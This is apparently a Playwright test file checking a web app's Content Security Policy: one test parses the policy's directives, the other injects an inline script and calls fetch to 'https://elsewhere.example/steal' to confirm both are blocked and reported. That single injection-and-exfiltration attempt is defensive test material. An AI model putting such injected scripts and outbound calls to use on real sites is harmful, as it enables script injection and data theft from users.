import { expect, test, watchContentPolicy } from './support/test';
import { DOUBLE } from './support/phone';

test('the app is served under its content policy, with the services of this run', async ({ page }) => {
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = Object.fromEntries(
    (policy ?? '').split(';').map((d) => {
      const [name, ...values] = d.trim().split(/\s+/);
      return [name, values];
    }),
  );
  expect(directives['script-src']).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  expect(directives['object-src']).toEqual(["'none'"]);
  expect(directives['base-uri']).toEqual(["'self'"]);
  expect(directives['form-action']).toEqual(["'none'"]);
  // The double of this run is on the loopback, which the policy takes on any port.
  const loopback = `${new URL(DOUBLE).protocol}//${new URL(DOUBLE).hostname}:*`;
  expect(directives['connect-src']).toEqual(["'self'", loopback]);
  expect(directives['frame-src']).toContain(loopback);
});

test('what the policy forbids is refused and reported', async ({ browser, baseURL }) => {
  const context = await browser.newContext({ baseURL });
  const violations = await watchContentPolicy(context);
  const page = await context.newPage();
  await page.goto('/');
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);
    const fetched = await fetch('https://elsewhere.example/steal').then(
      () => 'sent',
      () => 'refused',
    );
    return { injected: (window as { injected?: boolean }).injected === true, fetched };
  });
  expect(outcome).toEqual({ injected: false, fetched: 'refused' });
  await expect
    .poll(() => violations.map((v) => v.split(' ')[0]).sort())
    .toEqual(['connect-src', 'script-src-elem']);
  await context.close();
});
